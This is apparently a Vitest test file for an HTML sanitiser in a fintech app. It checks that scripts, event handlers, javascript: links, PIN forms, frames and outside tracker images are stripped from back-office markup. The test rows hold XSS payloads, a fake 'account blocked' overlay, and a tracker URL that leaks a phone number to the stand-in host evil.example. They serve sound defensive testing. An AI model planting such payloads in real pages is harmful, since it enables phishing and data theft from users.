/*
 * Checks the sanitiser by comparing its output string with the exact markup expected. The tables
 * cover ordinary article markup, elements and attributes that must not reach the page, and the
 * many ways an address can ask for a picture. They all rely on the picture host list, module state
 * that is filled before the first test and emptied after the last.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { setPictureHosts } from './picture_hosts';
import { sanitizeHtml } from './safe_html';

const OWN = 'https://img.lintavoro.id/news/a.png';
/**
 * The query carries a phone number, so merely requesting this picture would hand it over. That is
 * why the rows expect the address to be gone from the markup, not just an image that fails to
 * load.
 */
const TRACKER = 'https://evil.example/t.gif?phone=081234567890';

// The sanitiser's hook reads the list at every call, so setting it here is early enough even
// though the module is already loaded.
beforeAll(() => setPictureHosts(['https://img.lintavoro.id/']));
afterAll(() => setPictureHosts([]));

describe('the back-office HTML as drawn', () => {
  // The output is written back from a parsed document, so it can differ from the input without
  // anything being dropped: the table row gains the tbody that the HTML parser inserts. A refused
  // href leaves its anchor and text in place.
  it.each([
    ['<p>Promo <b>baru</b></p><script>alert(1)</script>', '<p>Promo <b>baru</b></p>'],
    [`<img src="${OWN}" onerror="alert(1)">`, `<img src="${OWN}">`],
    ['<a href="javascript:alert(1)">klik</a>', '<a>klik</a>'],
    ['<a href="https://lintavoro.id/promo">klik</a>', '<a href="https://lintavoro.id/promo">klik</a>'],
    [
      '<ul><li>Kertas <i>58 mm</i></li></ul><table><tr><td colspan="2">Rp 10.000</td></tr></table>',
      '<ul><li>Kertas <i>58 mm</i></li></ul><table><tbody><tr><td colspan="2">Rp 10.000</td></tr></tbody></table>',
    ],
  ])('%s is drawn as %s', (html, clean) => {
    expect(sanitizeHtml(html)).toBe(clean);
  });
});

describe('a hostile description stays inside its box', () => {
  // Dropping an element does not always drop its text. The button, option and textarea go but
  // leave "Kirim", "a" and "t", which join to "Kirimat", while a style sheet or script disappears
  // with its content. Links to outside hosts stay, because the host list applies to pictures only.
  it.each([
    [
      'the app’s own fixed-position class',
      '<div class="slide-page">Akun Anda diblokir <a href="https://evil.example/cs">hubungi CS</a></div>',
      '<div>Akun Anda diblokir <a href="https://evil.example/cs">hubungi CS</a></div>',
    ],
    [
      'an id and a name that shadow the page’s',
      '<p id="root" name="body">x</p><a name="lv">y</a>',
      '<p>x</p><a>y</a>',
    ],
    ['a style', '<span style="position:fixed;inset:0;z-index:99999">x</span>', '<span>x</span>'],
    ['a style sheet', '<style>.lv-safe-html{position:fixed}</style><p>x</p>', '<p>x</p>'],
    [
      'test ids, ARIA and roles',
      '<p data-testid="home-balance" aria-hidden="true" role="button">x</p>',
      '<p>x</p>',
    ],
    [
      'a form asking for the PIN',
      '<form action="https://evil.example"><input name="pin" type="password"></form>ok',
      'ok',
    ],
    [
      'a button, a choice and a text box',
      '<button>Kirim</button><select><option>a</option></select><textarea>t</textarea>',
      'Kirimat',
    ],
    [
      'a frame, an object and an embed',
      '<iframe src="https://evil.example"></iframe><object data="x"></object><embed src="x">ok',
      'ok',
    ],
    [
      'a link that pings',
      '<a href="https://lintavoro.id" ping="https://evil.example/p" target="_top">x</a>',
      '<a href="https://lintavoro.id">x</a>',
    ],
  ])('%s: dropped', (_, html, clean) => {
    expect(sanitizeHtml(html)).toBe(clean);
  });
});

describe('a described picture comes only from the back-office’s picture hosts', () => {
  // Two rows hold the own host's name without being on that host: once as the start of a longer
  // host name, once before an @, where it is only the user part. The srcset and picture rows show
  // the opposite case: the extra addresses go, but the img with the own address stays.
  it.each([
    ['an outside picture', `<p>x</p><img src="${TRACKER}">`, '<p>x</p>'],
    ['a look-alike host', '<img src="https://img.lintavoro.id.evil.example/a.png">', ''],
    ['a host behind a user part', '<img src="https://img.lintavoro.id@evil.example/a.png">', ''],
    ['a plain-http picture of the same host', '<img src="http://img.lintavoro.id/a.png">', ''],
    ['an address without a scheme', '<img src="//evil.example/t.gif">', ''],
    ['an address of the app itself', '<img src="/api/v1/balance">', ''],
    ['a data picture', '<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">', ''],
    ['an <image> the parser makes an img', `<image src="${TRACKER}">`, ''],
    [
      'a srcset beside an own picture',
      `<img src="${OWN}" srcset="${TRACKER} 2x" sizes="100vw">`,
      `<img src="${OWN}">`,
    ],
    [
      'an SVG image',
      `<svg><image href="${TRACKER}"></image><image xlink:href="${TRACKER}"></image></svg>ok`,
      'ok',
    ],
    [
      'a video poster',
      `<video poster="${TRACKER}" src="${TRACKER}"><source src="${TRACKER}"></video>ok`,
      'ok',
    ],
    [
      'a picture element’s sources',
      `<picture><source srcset="${TRACKER}"><img src="${OWN}"></picture>`,
      `<img src="${OWN}">`,
    ],
    [
      'a table background',
      `<table background="${TRACKER}"><tbody><tr><td>x</td></tr></tbody></table>`,
      '<table><tbody><tr><td>x</td></tr></tbody></table>',
    ],
    ['an image button', `<input type="image" src="${TRACKER}">ok`, 'ok'],
    [
      'a style sheet link and an inline background',
      `<link rel="stylesheet" href="${TRACKER}"><p style="background:url(${TRACKER})">x</p>`,
      '<p>x</p>',
    ],
  ])('%s: not drawn', (_, html, clean) => {
    expect(sanitizeHtml(html)).toBe(clean);
  });

  it('keeps no picture before the shell has named the hosts', () => {
    setPictureHosts([]);
    expect(sanitizeHtml(`<p>x</p><img src="${OWN}">`)).toBe('<p>x</p>');
    // The list is shared by the whole module, so it is put back for whatever runs next in this
    // file.
    setPictureHosts(['https://img.lintavoro.id/']);
  });
});
